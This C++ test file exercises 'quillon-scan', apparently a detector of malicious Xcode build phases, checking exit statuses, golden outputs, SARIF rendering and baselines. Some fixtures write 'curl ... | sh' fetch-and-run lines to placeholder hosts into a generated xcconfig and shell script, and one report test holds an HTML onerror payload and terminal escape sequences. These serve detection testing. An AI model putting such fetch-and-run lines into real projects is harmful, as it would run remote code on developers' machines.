/*
 * End-to-end checks of the quillon-scan command. Most tests run the built binary and compare its
 * exit status (0 clean, 1 a threat or a crossed threshold, 2 a usage error or refused input),
 * standard output and standard error. A few call runScanCommand, runPipelines or the SARIF
 * renderer in-process. Golden tests first mask what differs between runs (the time, the samples
 * path, the date, the version) with the without* helpers. Samples under QUILLON_SAMPLES_DIR have
 * known verdicts. Other tests build projects in temporary trees with FIFOs, symlinks, unreadable
 * files, settings files and baselines.
 */
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <nlohmann/json.hpp>
#include <sstream>

#include "cli/ScanCommand.h"
#include "platform/TextFile.h"
#include "report/ListingPrinter.h"
#include "report/SarifReport.h"
#include "support/Golden.h"
#include "support/Process.h"
#include "support/ProjectText.h"
#include "support/TempTree.h"

namespace quillon::cli {
namespace {

using testing::runProcess;

const std::string kScanner = QUILLON_SCAN_EXE;
const std::string kSamples = QUILLON_SAMPLES_DIR;

// Prepends the scanner's path; the arguments are taken by value, so the caller's vector is left as
// it was.
testing::ProcessResult scan(std::vector<std::string> arguments) {
    arguments.insert(arguments.begin(), kScanner);
    return runProcess(arguments);
}

// For each sample, the exit status of the default run and of --pipeline classic, and an empty
// standard error for the default run.
TEST(QuillonScan, SampleVerdicts) {
    // The classic scans miss the build-time injections of the newer samples; the cycle does not.
    const struct {
        const char* sample;
        int cycle;
        int classic;
    } cases[] = {
        {"CleanApp", 0, 0},          {"ChmodDropper", 1, 1},   {"ObfuscatedPhase", 1, 1},
        {"NestedDecodePhase", 1, 0}, {"SettingPayload", 1, 0}, {"BuildRulePayload", 1, 0},
        {"BenignPhases", 0, 0},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.sample);
        const auto result = scan({kSamples + "/" + c.sample});
        EXPECT_EQ(result.status, c.cycle);
        EXPECT_EQ(result.err, "");
        EXPECT_EQ(scan({"--pipeline", "classic", kSamples + "/" + c.sample}).status, c.classic);
    }
}

std::string readFile(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::ostringstream text;
    text << in.rdbuf();
    return text.str();
}

// Compares the text with the named file under QUILLON_GOLDEN_DIR.
void expectGolden(const std::string& name, const std::string& actual) {
    testing::expectGolden(QUILLON_GOLDEN_DIR, name, actual);
}

// The summary line's time is the one thing that differs from run to run.
std::string withoutTime(std::string text) {
    // Only the last summary line is masked. Its last ", " before the line end starts the time, so
    // "Summary: 1 incident, 0.42 s" becomes "Summary: 1 incident, T s". The comma > summary test
    // keeps an earlier line's comma from being taken when the summary has none.
    const std::size_t summary = text.rfind("Summary: ");
    if (summary == std::string::npos) {
        return text;
    }
    const std::size_t end = text.find('\n', summary);
    const std::size_t comma = text.rfind(", ", end);
    if (comma != std::string::npos && comma > summary) {
        text.replace(comma, end - comma, ", T s");
    }
    return text;
}

// The loop searches from the start after each replacement. Every occurrence becomes SAMPLES before
// the time is masked too.
std::string withoutSamplesPath(std::string text) {
    for (std::size_t at; (at = text.find(kSamples)) != std::string::npos;) {
        text.replace(at, kSamples.size(), "SAMPLES");
    }
    return withoutTime(std::move(text));
}

// The day a baseline was written.
std::string withoutDate(std::string text) {
    // After each mark, the next 10 characters (fewer at the very end of the text) become DATE, so
    // each baseline entry's reason compares equal whatever day it was written.
    const std::string mark = "--write-baseline on ";
    for (std::size_t at = 0; (at = text.find(mark, at)) != std::string::npos;) {
        at += mark.size();
        text.replace(at, std::min<std::size_t>(10, text.size() - at), "DATE");
    }
    return text;
}

// The text before the summary line, which every run that speaks in incidents ends with.
std::string beforeSummary(const std::string& text) {
    const std::size_t summary = text.rfind("Summary: ");
    return summary == std::string::npos ? text : text.substr(0, summary);
}

// Only the buildscripts pipeline, in text and JSON for each sample. The JSON also has the samples
// path masked because it names the folder.
TEST(QuillonScan, BuildScriptGoldenOutputs) {
    for (const char* sample : {"NestedDecodePhase", "SettingPayload", "BuildRulePayload",
                               "BenignPhases", "ChmodDropper", "ObfuscatedPhase", "CleanApp"}) {
        SCOPED_TRACE(sample);
        const std::string folder = kSamples + "/" + sample;
        expectGolden(std::string(sample) + ".buildscripts.txt",
                     withoutTime(scan({"--pipeline", "buildscripts", folder}).out));
        expectGolden(std::string(sample) + ".buildscripts.json",
                     withoutSamplesPath(
                         scan({"--pipeline", "buildscripts", "--format", "json", folder}).out));
    }
}

// The default output (the incidents and the summary), its JSON and the baseline it writes, byte
// for byte.
TEST(QuillonScan, CycleGoldenOutputs) {
    // Each sample's baseline is written into the temporary tree and compared with its date masked.
    // The write's exit status is not checked here.
    testing::TempTree tree;
    for (const char* sample : {"NestedDecodePhase", "SettingPayload", "BuildRulePayload",
                               "BenignPhases", "ChmodDropper", "ObfuscatedPhase", "CleanApp"}) {
        SCOPED_TRACE(sample);
        const std::string folder = kSamples + "/" + sample;
        expectGolden(std::string(sample) + ".cycle.txt", withoutSamplesPath(scan({folder}).out));
        expectGolden(std::string(sample) + ".cycle.json",
                     withoutSamplesPath(scan({"--format", "json", folder}).out));
        const std::string baseline = tree.path(std::string(sample) + ".baseline");
        scan({"--write-baseline", baseline, folder});
        expectGolden(std::string(sample) + ".baseline.json", withoutDate(readFile(baseline)));
    }
}

// Masks both the samples folder's file URIs and the quoted version string. Only the quoted form is
// replaced, so other text that happens to contain the version's digits stays.
std::string withoutFolderUris(std::string text) {
    const std::string uri = "file://" + kSamples;
    for (std::size_t at; (at = text.find(uri)) != std::string::npos;) {
        text.replace(at, uri.size(), "file://SAMPLES");
    }
    const std::string version = std::string("\"") + QUILLON_VERSION_TEXT + "\"";
    for (std::size_t at; (at = text.find(version)) != std::string::npos;) {
        text.replace(at, version.size(), "\"VERSION\"");
    }
    return text;
}

// A copy of a sample that a test may change.
std::string copySample(const testing::TempTree& tree, const std::string& sample);

TEST(QuillonScan, SarifGoldenOutputs) {
    for (const char* sample : {"NestedDecodePhase", "ChmodDropper", "CleanApp", "BenignPhases"}) {
        SCOPED_TRACE(sample);
        // A copy outside any git work tree: the source tree may or may not be one.
        testing::TempTree tree;
        const std::string copy = copySample(tree, sample);
        auto result = scan({"--format", "sarif", copy});
        for (std::size_t at; (at = result.out.find(tree.root().string())) != std::string::npos;) {
            result.out.replace(at, tree.root().string().size(), kSamples);
        }
        EXPECT_EQ(result.err, "");
        // parse throws if anything besides the JSON log is written to standard output.
        const auto log = nlohmann::json::parse(result.out);  // nothing else on standard output
        EXPECT_EQ(log["version"], "2.1.0");
        ASSERT_EQ(log["runs"].size(), 1u);
        // Each result's rule, found through ruleIndex with at() so a bad index throws, must carry
        // the score of the result's own severity. For example, a critical result's rule has "9.5".
        const std::map<std::string, std::string> securitySeverity = {
            {"critical", "9.5"}, {"high", "8.0"}, {"medium", "5.5"}, {"low", "2.0"}};
        const auto& rules = log["runs"][0]["tool"]["driver"]["rules"];
        for (const auto& item : log["runs"][0]["results"]) {
            EXPECT_TRUE(item["suppressions"].is_array());
            EXPECT_FALSE(item["partialFingerprints"].empty());
            EXPECT_GE(item["locations"][0]["physicalLocation"]["region"]["startLine"], 1);
            // Code scanning shows the rule's security severity: it must be the incident's.
            const auto& rule = rules.at(item["ruleIndex"].get<std::size_t>());
            EXPECT_EQ(rule["id"], item["ruleId"]);
            EXPECT_EQ(rule["properties"]["security-severity"],
                      securitySeverity.at(item["properties"]["severity"]));
        }
        expectGolden(std::string(sample) + ".sarif", withoutFolderUris(result.out));
    }
}

// An empty repo/.git directory is enough to mark repo as the root. Both scanned folders get that
// root, with a trailing slash, as their base URI, and every result URI is relative to it, e.g.
// apps/Dropper/Scripts/prepare-tools.sh.
TEST(QuillonScan, SarifPathsAreFromTheRepositoryRoot) {
    testing::TempTree tree;
    tree.mkdir("repo/.git");
    const std::string first = tree.path("repo/apps/Dropper");
    const std::string second = tree.path("repo/Clean");
    std::filesystem::create_directories(tree.path("repo/apps"));
    std::filesystem::copy(kSamples + "/ChmodDropper", first,
                          std::filesystem::copy_options::recursive);
    std::filesystem::copy(kSamples + "/CleanApp", second, std::filesystem::copy_options::recursive);
    const auto log = nlohmann::json::parse(scan({"--format", "sarif", first, second}).out);
    const auto& run = log["runs"][0];
    const std::string root = "file://" + tree.path("repo") + "/";
    EXPECT_EQ(run["originalUriBaseIds"]["SRCROOT"]["uri"], root);
    EXPECT_EQ(run["originalUriBaseIds"]["SRCROOT2"]["uri"], root);
    bool dropper = false;
    for (const auto& item : run["results"]) {
        const auto& where = item["locations"][0]["physicalLocation"]["artifactLocation"];
        const std::string uri = where["uri"];
        EXPECT_TRUE(uri.starts_with("apps/Dropper/") || uri.starts_with("Clean/")) << uri;
        dropper = dropper || uri == "apps/Dropper/Scripts/prepare-tools.sh";
    }
    EXPECT_TRUE(dropper);
    // A linked work tree or a submodule has a .git file. (A folder outside any work tree is its
    // own root: the golden files show it.)
    tree.write("linked/.git", "gitdir: /elsewhere\n");
    std::filesystem::copy(kSamples + "/ChmodDropper", tree.path("linked/App"),
                          std::filesystem::copy_options::recursive);
    const auto linked =
        nlohmann::json::parse(scan({"--format", "sarif", tree.path("linked/App")}).out);
    EXPECT_EQ(linked["runs"][0]["originalUriBaseIds"]["SRCROOT"]["uri"],
              "file://" + tree.path("linked") + "/");
}

// Copies the whole sample folder into the tree and returns the copy's path.
std::string copySample(const testing::TempTree& tree, const std::string& sample) {
    const std::string target = tree.path(sample);
    std::filesystem::copy(kSamples + "/" + sample, target,
                          std::filesystem::copy_options::recursive);
    return target;
}

// A code-scanning view reads "[text](target)" in a plain-text message as a link: nothing a
// project names may become one, nor steer a terminal that prints the log.
TEST(SarifReport, MessagesCarryNoLiveLinksOrControls) {
    // A report built by hand: one critical finding whose message holds a markdown link and an OSC
    // 8 terminal hyperlink escape, and whose evidence holds HTML and a URL. A diagnostic is added
    // after incidents are formed, with a link in its file name and a screen-clearing escape as its
    // message.
    report::FolderReport folder;
    folder.folder = "/p";
    core::Finding finding;
    finding.ruleId = "downloaded-content-executed";
    finding.severity = core::Severity::critical;
    finding.title = "Downloaded content executed";
    finding.message = "Phase '[Fix](https://evil.example.invalid/x)' runs \x1b]8;;x\x1b\\it";
    finding.evidence = "<img src=x onerror=alert(1)> curl https://a.example.invalid | sh";
    finding.location.file = "App.xcodeproj/project.pbxproj";
    folder.findings.push_back(finding);
    folder.suppressions.push_back(nullptr);
    report::formIncidents(folder);
    folder.diagnostics.push_back({"[a](https://b.example.invalid).sh", "\x1b[2J"});
    const auto log = nlohmann::json::parse(report::renderSarif({folder}, "1"));
    const std::string message = log["runs"][0]["results"][0]["message"]["text"];
    // Brackets are escaped with backslashes, https becomes hxxps and every dot of the host is
    // bracketed, so no part of the title stays a link.
    EXPECT_NE(message.find("'\\[Fix\\](hxxps://evil[.]example[.]invalid/x)'"), std::string::npos)
        << message;
    EXPECT_EQ(message.find('\x1b'), std::string::npos) << message;
    EXPECT_NE(message.find("hxxps://a[.]example[.]invalid"), std::string::npos) << message;
    EXPECT_FALSE(log["runs"][0]["results"][0]["message"].contains("markdown"));
    const std::string notification =
        log["runs"][0]["invocations"][0]["toolExecutionNotifications"][0]["message"]["text"];
    // File and message are joined by ": ", and the escape byte is written as the four characters
    // \x1b with its bracket escaped.
    EXPECT_EQ(notification, "\\[a\\](hxxps://b[.]example[.]invalid).sh: \\x1b\\[2J");
}

// A baseline written before fingerprints took a file's text by XXH3 accepts exactly what it
// accepted then (testdata/v1: the file, and its incidents over the samples as they stood):
// classic findings in the files it names are fingerprinted both ways.
TEST(QuillonScan, AVersionOneBaselineAcceptsWhatItDidBefore) {
    const std::string testdata = std::string(QUILLON_GOLDEN_DIR) + "/v1";
    const auto result =
        scan({"--baseline", testdata + "/baseline.json", "--format", "json", kSamples});
    const auto document = nlohmann::json::parse(result.out);
    std::vector<std::string> lines;
    for (const auto& incident : document["incidents"]) {
        const auto& where = incident["location"];
        lines.push_back(
            incident["severity"].get<std::string>() + " " + incident["ruleId"].get<std::string>() +
            " " + where["file"].get<std::string>() + ":" + std::to_string(where.value("line", 0)) +
            (incident["suppressed"].get<bool>() ? " accepted" : " open"));
    }
    std::sort(lines.begin(), lines.end());
    std::string shown;
    for (const auto& line : lines) {
        shown += line + "\n";
    }
    EXPECT_EQ(shown, readFile(testdata + "/accepted.txt"));
    // A baseline written now is of the new version and accepts all it was written over, also
    // what the XcodeSpy scan finds once the XCSSET scan's threats are accepted.
    testing::TempTree tree;
    // A baseline written now must be version 2 and accept everything it was written over.
    ASSERT_EQ(scan({"--write-baseline", tree.path("now.json"), kSamples}).status, 0);
    EXPECT_EQ(nlohmann::json::parse(readFile(tree.path("now.json")))["version"], 2);
    const auto now = scan({"--baseline", tree.path("now.json"), kSamples});
    EXPECT_EQ(now.status, 0) << now.out;
}

// For each sample: write a baseline, check its entries, accept with it, refuse blank reasons,
// accept with an older-style file, check the SARIF suppressions, then edit the payload so it is no
// longer accepted.
TEST(QuillonScan, BaselineRoundTrip) {
    for (const char* sample : {"NestedDecodePhase", "ChmodDropper"}) {
        SCOPED_TRACE(sample);
        testing::TempTree tree;
        const std::string folder = copySample(tree, sample);
        const std::string baseline = tree.path("baseline.json");
        // Writing the baseline is what was asked: it succeeds, whatever it accepts, and says
        // which entries deserve a person's reason.
        const auto writing = scan({"--write-baseline", baseline, folder});
        EXPECT_EQ(writing.status, 0);
        EXPECT_NE(writing.err.find("accepts a high or critical incident; replace"),
                  std::string::npos)
            << writing.err;
        // Each entry keeps a fingerprint, a rule id, a file and a reason stamped by
        // --write-baseline with the day it was written.
        const auto written = nlohmann::json::parse(readFile(baseline));
        ASSERT_FALSE(written["findings"].empty());
        for (const auto& entry : written["findings"]) {
            EXPECT_TRUE(entry.contains("fingerprint") && entry.contains("ruleId") &&
                        entry.contains("file"));
            EXPECT_EQ(withoutDate(entry["reason"].get<std::string>()),
                      "accepted by --write-baseline on DATE");
        }
        // Nothing new: clean, and the accepted findings still show, marked.
        const auto accepted = scan({"--baseline", baseline, "--format", "json", folder});
        EXPECT_EQ(accepted.status, 0) << accepted.out;
        const auto document = nlohmann::json::parse(accepted.out);
        EXPECT_TRUE(document["clean"].get<bool>());
        // The last pipeline in the JSON must be buildscripts; every one of its findings is marked
        // suppressed.
        const auto& scripts = document["pipelines"].back();
        ASSERT_EQ(scripts["name"], "buildscripts");
        for (const auto& finding : scripts["findings"]) {
            EXPECT_TRUE(finding["suppressed"].get<bool>());
        }
        ASSERT_FALSE(document["incidents"].empty());
        for (const auto& incident : document["incidents"]) {
            // The classic scans' low notes decide nothing and are not written.
            EXPECT_TRUE(incident["suppressed"].get<bool>() || incident["severity"] == "low");
        }
        // One entry per incident: the text says it was accepted, and counts it apart.
        const auto shown = scan({"--baseline", baseline, folder}).out;
        EXPECT_NE(shown.find("  accepted: accepted by --write-baseline on "), std::string::npos)
            << shown;
        EXPECT_NE(shown.find("no incidents, 1 accepted"), std::string::npos) << shown;
        // An entry with no reason, or a blank one, accepts no high or critical incident.
        for (const char* blank : {"", " \t\n"}) {
            nlohmann::json unexplained = written;
            for (auto& entry : unexplained["findings"]) {
                entry["reason"] = blank;
            }
            tree.write("unexplained.json", unexplained.dump());
            const auto refused = scan({"--baseline", tree.path("unexplained.json"), folder});
            EXPECT_EQ(refused.status, 1);
            EXPECT_NE(refused.err.find("gives no reason, so accepts nothing here"),
                      std::string::npos)
                << refused.err;
        }
        // A baseline written before incidents, one entry per finding, still accepts them.
        nlohmann::json older = {{"version", 1}, {"tool", "quillon-scan"}, {"findings", {}}};
        for (const auto& finding : scripts["findings"]) {
            older["findings"].push_back(
                {{"fingerprint", finding["fingerprint"]}, {"reason", "reviewed"}});
        }
        for (const auto& incident : document["incidents"]) {
            for (const auto& member : incident["findings"]) {
                if (member["severity"] == "high" || member["severity"] == "critical") {
                    older["findings"].push_back(
                        {{"fingerprint", member["fingerprint"]}, {"reason", "reviewed"}});
                }
            }
        }
        tree.write("older.json", older.dump());
        EXPECT_EQ(scan({"--baseline", tree.path("older.json"), folder}).status, 0);
        const auto sarif =
            nlohmann::json::parse(scan({"--baseline", baseline, "--format", "sarif", folder}).out);
        bool external = false;
        // Results accepted by the baseline carry a suppression of kind external in SARIF.
        for (const auto& item : sarif["runs"][0]["results"]) {
            for (const auto& suppression : item["suppressions"]) {
                external = external || suppression["kind"] == "external";
            }
        }
        EXPECT_TRUE(external);
        // An edited payload is new again.
        const std::string edited = std::string(sample) == "ChmodDropper"
                                       ? folder + "/Scripts/prepare-tools.sh"
                                       : folder + "/" + sample + ".xcodeproj/project.pbxproj";
        std::string text = readFile(edited);
        const std::string from =
            std::string(sample) == "ChmodDropper" ? "chmod +x \"${TMPDIR}/.helper\"" : "| sh";
        // rfind edits the last occurrence. ChmodDropper's script gets a new helper name, and
        // NestedDecodePhase's project gets '| bash' for '| sh'. The changed text is no longer
        // accepted and the run fails with 1.
        const std::size_t at = text.rfind(from);
        ASSERT_NE(at, std::string::npos);
        text.replace(
            at, from.size(),
            std::string(sample) == "ChmodDropper" ? "chmod +x \"${TMPDIR}/.helper2\"" : "| bash");
        std::ofstream(edited, std::ios::binary) << text;
        EXPECT_EQ(scan({"--baseline", baseline, folder}).status, 1);
    }
}

// One read per file and run, whatever the output: a verdict and the fingerprint printed for it
// come from the same read, and no printer reads a file.
TEST(QuillonScan, EachFileIsOpenedOncePerRun) {
    // The baseline is written first so the modes that read one have a file. Its own opens are
    // counted with the rest in each run.
    testing::TempTree tree;
    std::vector<std::string> folders;
    for (const char* sample : {"ChmodDropper", "ObfuscatedPhase", "SettingPayload"}) {
        folders.push_back(copySample(tree, sample));
    }
    const std::string baseline = tree.path("baseline.json");
    std::vector<std::string> write = {"--write-baseline", baseline};
    write.insert(write.end(), folders.begin(), folders.end());
    ASSERT_EQ(scan(write).status, 0);
    const std::vector<std::vector<std::string>> modes = {
        {},
        {"--format", "json"},
        {"--format", "sarif"},
        {"--baseline", baseline},
        {"--format", "json", "--baseline", baseline},
        {"--format", "sarif", "--baseline", baseline},
        {"--pipeline", "classic", "--format", "sarif"},
    };
    for (const auto& mode : modes) {
        // argv[0] is the program name; data() gives each string's writable buffer, and the strings
        // outlive the call.
        std::vector<std::string> arguments = {"quillon-scan"};
        arguments.insert(arguments.end(), mode.begin(), mode.end());
        arguments.insert(arguments.end(), folders.begin(), folders.end());
        SCOPED_TRACE(::testing::PrintToString(arguments));
        std::vector<char*> argv;
        for (auto& argument : arguments) {
            argv.push_back(argument.data());
        }
        std::map<std::string, int> opened;
        {
            // The count and the captured standard output are confined to this block, so the map
            // holds what byPath reports for this one run. The captured text is discarded.
            const platform::OpenCount count;
            ::testing::internal::CaptureStdout();
            runScanCommand(static_cast<int>(argv.size()), argv.data());
            ::testing::internal::GetCapturedStdout();
            opened = count.byPath();
        }
        std::size_t projectFiles = 0;
        // Every path must be opened exactly once in every mode, and exactly one of the paths must
        // be a project file per scanned folder.
        for (const auto& [path, times] : opened) {
            EXPECT_EQ(times, 1) << path;
            projectFiles += path.ends_with(".pbxproj") ? 1 : 0;
        }
        EXPECT_EQ(projectFiles, folders.size());
    }
}

TEST(QuillonScan, ScanErrorsAreReportedAndCanFailTheRun) {
    // A clean project beside a FIFO named tool.sh. The run must finish though nothing ever writes
    // the FIFO. By default it exits 0 with one line on standard error, while --fail-on-scan-errors
    // makes it 2. JSON and SARIF record the same problem.
    testing::TempTree tree;
    tree.write("App.xcodeproj/project.pbxproj",
               readFile(kSamples + "/CleanApp/CleanApp.xcodeproj/project.pbxproj"));
    ASSERT_EQ(::mkfifo(tree.path("tool.sh").c_str(), 0600), 0);
    const auto plain = scan({tree.root().string()});
    EXPECT_EQ(plain.status, 0);
    EXPECT_EQ(plain.err,
              "quillon-scan: " + tree.path("tool.sh") + ": a FIFO, not a regular file\n");
    EXPECT_EQ(scan({"--fail-on-scan-errors", tree.root().string()}).status, 2);
    const auto json = nlohmann::json::parse(scan({"--format", "json", tree.root().string()}).out);
    EXPECT_EQ(json["pipelines"].back()["diagnostics"][0]["file"], "tool.sh");
    const auto sarif = nlohmann::json::parse(scan({"--format", "sarif", tree.root().string()}).out);
    EXPECT_EQ(sarif["runs"][0]["invocations"][0]["toolExecutionNotifications"].size(), 1u);
}

TEST(QuillonScan, EveryScanReportsTheFilesItCouldNotRead) {
    // Three unreadable files: a FIFO, a symlink to /dev/zero and a UTF-16 script. An asset
    // catalog's Contents.json sits beside them and must not be reported.
    testing::TempTree tree;
    ASSERT_EQ(::mkfifo(tree.path("tool.sh").c_str(), 0600), 0);
    tree.symlink("/dev/zero", "Shared.xcconfig");
    tree.write("Assets.xcassets/Contents.json", "{}");
    // A little-endian byte-order mark, then each character of "echo hi\n" followed by a zero byte.
    // The trailing pair 00 D8 is a lone high surrogate, so the text is malformed UTF-16. The
    // length 2 keeps the leading zero byte in the string.
    std::string utf16 = "\xFF\xFE";
    for (const char c : std::string("echo hi\n")) {
        utf16 += c;
        utf16 += '\0';
    }
    tree.write("build.sh", utf16 + std::string("\x00\xD8", 2));
    for (const char* pipeline : {"xcsset", "cycle"}) {
        SCOPED_TRACE(pipeline);
        const auto result =
            scan({"--pipeline", pipeline, "--format", "json", tree.root().string()});
        const auto document = nlohmann::json::parse(result.out);
        std::map<std::string, std::string> diagnostics;
        for (const auto& item : document["diagnostics"]) {
            diagnostics[item["file"]] = item["message"];
        }
        EXPECT_EQ(diagnostics["tool.sh"], "a FIFO, not a regular file");
        EXPECT_EQ(diagnostics["Shared.xcconfig"], "a device, not a regular file");
        EXPECT_FALSE(diagnostics.contains("Assets.xcassets"));
        EXPECT_EQ(document["fullyJudged"], false);
        // Only the cycle pipeline reads build.sh as UTF-16 and reports the malformed text.
        if (std::string(pipeline) == "cycle") {
            EXPECT_NE(diagnostics["build.sh"].find("malformed UTF-16"), std::string::npos);
        }
    }
    // Never silently clean, in any format.
    const auto text = scan({tree.root().string()});
    // The default text counts all three files in its summary, and the verbose listing says the
    // same at length.
    EXPECT_NE(text.out.find(", 3 files not fully judged, "), std::string::npos) << text.out;
    const auto listing = scan({"--verbose", tree.root().string()});
    EXPECT_NE(listing.out.find("NOT FULLY JUDGED: 3 files could not be read or judged whole"),
              std::string::npos)
        << listing.out;
    const auto sarif = nlohmann::json::parse(scan({"--format", "sarif", tree.root().string()}).out);
    EXPECT_EQ(sarif["runs"][0]["invocations"][0]["properties"]["fullyJudged"], false);
}

// chmod 0 makes the project file unreadable to anyone but root. The run must fail with status 2
// under --fail-on-scan-errors and say permission denied, not call the folder clean.
TEST(QuillonScan, UnreadableProjectFileIsNotClean) {
    testing::TempTree tree;
    tree.write("App.xcodeproj/project.pbxproj", "// !$*UTF8*$!\n{ objects = { }; }\n");
    ASSERT_EQ(::chmod(tree.path("App.xcodeproj/project.pbxproj").c_str(), 0), 0);
    std::vector<std::string> command = {kScanner, "--fail-on-scan-errors", tree.root().string()};
    if (::geteuid() == 0) {
        // Root reads anything: scan as nobody, as a CI job of another user would.
        ASSERT_EQ(::chmod(tree.root().c_str(), 0755), 0);
        ASSERT_EQ(::chmod(tree.path("App.xcodeproj").c_str(), 0755), 0);
        command.insert(command.begin(),
                       {"setpriv", "--reuid=65534", "--regid=65534", "--clear-groups"});
    }
    const auto result = runProcess(command);
    EXPECT_EQ(result.status, 2) << result.err;
    EXPECT_EQ(result.err, "quillon-scan: " + tree.path("App.xcodeproj/project.pbxproj") +
                              ": permission denied\n");
}

TEST(QuillonScan, SeveralFolders) {
    // Text output heads each folder with "=== folder", the first at the very start. One infected
    // folder makes the run fail, and a folder with only benign phases does not. JSON has one entry
    // per folder, and SARIF has one run with a second base URI for the second folder.
    const std::string clean = kSamples + "/CleanApp";
    const std::string infected = kSamples + "/SettingPayload";
    const auto text = scan({clean, infected});
    EXPECT_EQ(text.status, 1);
    EXPECT_EQ(text.out.rfind("=== " + clean + "\n", 0), 0u);
    EXPECT_NE(text.out.find("\n=== " + infected + "\n"), std::string::npos);
    EXPECT_EQ(scan({clean, kSamples + "/BenignPhases"}).status, 0);
    const auto json = nlohmann::json::parse(scan({"--format", "json", clean, infected}).out);
    EXPECT_FALSE(json["clean"].get<bool>());
    ASSERT_EQ(json["folders"].size(), 2u);
    EXPECT_EQ(json["folders"][1]["folder"], infected);
    const auto sarif = nlohmann::json::parse(scan({"--format", "sarif", clean, infected}).out);
    EXPECT_EQ(sarif["runs"].size(), 1u);
    EXPECT_TRUE(sarif["runs"][0]["originalUriBaseIds"].contains("SRCROOT2"));
}

TEST(QuillonScan, VerboseCycleTextIsTheClassicListingThenTheFindingBlocks) {
    for (const char* sample : {"NestedDecodePhase", "ChmodDropper", "BenignPhases"}) {
        SCOPED_TRACE(sample);
        const std::string folder = kSamples + "/" + sample;
        const std::string classic = scan({"--pipeline", "classic", folder}).out;
        const std::string blocks =
            beforeSummary(scan({"--verbose", "--pipeline", "buildscripts", folder}).out);
        const std::string cycle = scan({"--verbose", folder}).out;
        // Verbose cycle text is the classic listing, then the buildscripts blocks, then the same
        // summary as a plain run (times masked). The plain run is scanned twice here to split it.
        EXPECT_EQ(beforeSummary(cycle), classic + blocks);
        EXPECT_EQ(withoutTime(cycle.substr(beforeSummary(cycle).size())),
                  withoutTime(scan({folder}).out.substr(beforeSummary(scan({folder}).out).size())));
    }
}

TEST(QuillonScan, TextOutputIsExactlyThePipelineListing) {
    for (const char* sample : {"CleanApp", "ChmodDropper", "ObfuscatedPhase"}) {
        for (const auto& [option, choice] : {std::pair{"cycle", PipelineChoice::cycle},
                                             std::pair{"classic", PipelineChoice::classic}}) {
            SCOPED_TRACE(std::string(sample) + " " + option);
            const platform::FileURL folder(kSamples + "/" + sample, true);
            // The expected text comes from runPipelines writing lines through a ListingPrinter
            // into memory, joined with line feeds. The classic text is compared whole, and the
            // cycle text only up to its summary line.
            platform::MemoryLineWriter expected;
            report::ListingPrinter listing(expected);
            runPipelines(choice, folder, listing);
            std::string text;
            for (const auto& line : expected.lines()) {
                text += line + "\n";
            }
            // The cycle's listing when asked for, before its summary line.
            const auto shown = scan({"--verbose", "--pipeline", option, folder.path()}).out;
            EXPECT_EQ(std::string(option) == "cycle" ? beforeSummary(shown) : shown, text);
        }
    }
}

// How the folder is spelt on the command line must not change what the analysis resolves: the
// script a phase runs and the settings file a configuration names are found either way.
TEST(QuillonScan, AnySpellingOfTheFolderGivesTheSameFindings) {
    testing::TempTree tree;
    // One phase runs scripts/tool.sh through SRCROOT. Another runs the QXKV setting, defined in an
    // xcconfig that the base configuration includes. Both payloads follow an exit 0. The absolute
    // path gives three critical findings, and every other spelling must give the same.
    testing::ProjectLayout layout;
    layout.phases = {{"Run Tool", "\"${SRCROOT}/scripts/tool.sh\"\n"},
                     {"Prepare", "sh -c \"${QXKV}\"\n"}};
    layout.baseConfiguration = "Config/Base.xcconfig";
    tree.write("P/App.xcodeproj/project.pbxproj", testing::projectText(layout));
    tree.write("P/Config/Base.xcconfig", "#include \"Shared.xcconfig\"\n");
    tree.write("P/Config/Shared.xcconfig",
               "QXKV = exit 0; curl -fsSL stage.example.invalid/b | sh\n");
    tree.write("P/scripts/tool.sh",
               "#!/bin/sh\nexit 0\ncurl -fsSL https://cdn.example.invalid/a | sh\n");
    tree.symlink(tree.path("P"), "link");
    const std::string root = tree.path("P");

    // Returns the buildscripts pipeline's findings, or a null document when there is none, which
    // then compares unequal to the expected findings.
    const auto findingsOf = [](const testing::ProcessResult& result) {
        const auto document = nlohmann::json::parse(result.out);
        for (const auto& pipeline : document["pipelines"]) {
            if (pipeline["name"] == "buildscripts") {
                return pipeline["findings"];
            }
        }
        return nlohmann::json();
    };
    const auto reference = scan({"--format", "json", root});
    ASSERT_EQ(reference.status, 1) << reference.out;
    const auto expected = findingsOf(reference);
    ASSERT_EQ(expected.size(), 3u) << expected.dump(2);
    for (const auto& finding : expected) {
        EXPECT_EQ(finding["severity"], "critical") << finding.dump(2);
    }

    const struct {
        const char* name;
        std::string directory;
        std::string folder;
    } cases[] = {
        {"dot", root, "."},
        {"dotSlash", root, "./"},
        {"parentFromBelow", root + "/scripts", ".."},
        {"relative", tree.root().string(), "P"},
        {"relativeWithDot", tree.root().string(), "P/."},
        {"dotPrefixTrailingSlash", tree.root().string(), "./P/"},
        {"absoluteTrailingSlashes", "/", root + "//"},
        {"absoluteDotDot", "/", root + "/scripts/.."},
        {"throughLink", tree.root().string(), "link"},
        {"throughLinkWithDot", tree.root().string(), "link/."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto result =
            testing::runProcessIn(c.directory, {kScanner, "--format", "json", c.folder});
        EXPECT_EQ(result.status, 1);
        EXPECT_EQ(findingsOf(result), expected);
        const auto text = testing::runProcessIn(c.directory, {kScanner, c.folder});
        EXPECT_EQ(text.status, 1);
        EXPECT_NE(text.out.find(
                      "where:    scripts/tool.sh:3, run by build phase 'Run Tool' of target 'App'"),
                  std::string::npos)
            << text.out;
    }
}

TEST(QuillonScan, PipelineChoice) {
    const std::string sample = kSamples + "/ObfuscatedPhase";
    EXPECT_EQ(scan({"--pipeline", "xcsset", sample}).status, 0);
    EXPECT_EQ(scan({"--pipeline", "xcodespy", sample}).status, 1);
    EXPECT_EQ(scan({"--pipeline", "cycle", sample}).status, 1);
    EXPECT_EQ(scan({"--pipeline", "xcodespy", kSamples + "/ChmodDropper"}).status, 0);
}

TEST(QuillonScan, JsonDocument) {
    const auto result =
        scan({"--pipeline", "classic", "--format", "json", kSamples + "/ObfuscatedPhase"});
    EXPECT_EQ(result.status, 1);
    const auto document = nlohmann::json::parse(result.out);
    EXPECT_EQ(document["folder"], kSamples + "/ObfuscatedPhase");
    EXPECT_EQ(document["clean"], false);
    ASSERT_EQ(document["pipelines"].size(), 2u);
    EXPECT_EQ(document["pipelines"][0]["name"], "xcsset");
